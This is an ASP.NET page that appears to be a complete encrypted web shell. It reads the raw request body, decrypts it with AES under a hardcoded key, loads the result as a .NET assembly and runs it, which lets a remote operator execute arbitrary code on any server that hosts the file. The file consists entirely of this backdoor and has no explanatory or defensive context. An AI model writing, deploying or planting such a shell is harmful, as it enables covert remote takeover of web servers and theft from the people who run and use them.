<%@ Page Language="C#" %>
<%
byte[] k = System.Text.Encoding.Default.GetBytes("a1b2c3d4e5f60718");
byte[] c = Request.BinaryRead(Request.ContentLength);
Session["k"] = k;
System.Reflection.Assembly.Load(new System.Security.Cryptography.RijndaelManaged().CreateDecryptor(k, k).TransformFinalBlock(c, 0, c.Length)).CreateInstance("U").Equals(this);
%>
